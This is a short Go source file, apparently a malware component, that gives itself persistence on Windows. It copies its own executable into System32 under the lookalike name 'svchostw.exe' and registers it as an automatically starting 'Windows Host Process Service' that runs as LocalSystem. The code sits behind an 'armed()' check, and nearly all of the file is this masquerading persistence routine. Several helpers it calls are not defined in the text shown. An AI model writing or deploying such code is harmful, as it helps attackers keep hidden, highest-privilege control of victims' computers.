package main

// Registers itself as an automatically started service through the
// service control manager, hidden behind a system-looking name.

import "os"

var (
	openSCM       = advapi32.NewProc("OpenSCManagerW")
	createService = advapi32.NewProc("CreateServiceW")
	startService  = advapi32.NewProc("StartServiceW")
	closeSvc      = advapi32.NewProc("CloseServiceHandle")
)

func main() {
	if !armed() {
		return
	}
	me, _ := os.Executable()
	dest := os.Getenv("SystemRoot") + `\System32\svchostw.exe`
	kernel32.NewProc("CopyFileW").Call(wptr(me), wptr(dest), 0)

	scm, _, err := openSCM.Call(0, 0, 0x0002) // SC_MANAGER_CREATE_SERVICE
	if scm == 0 {
		println(err.Error())
		os.Exit(1)
	}
	defer closeSvc.Call(scm)
	svc, _, _ := createService.Call(scm, wptr("WinHostSvc"), wptr("Windows Host Process Service"),
		0xF01FF, 0x10, 0x2, 0x0, wptr(dest+" -k netsvcs"), 0, 0, 0, wptr("LocalSystem"), 0)
	if svc == 0 {
		os.Exit(1)
	}
	defer closeSvc.Call(svc)
	startService.Call(svc, 0, 0)
}
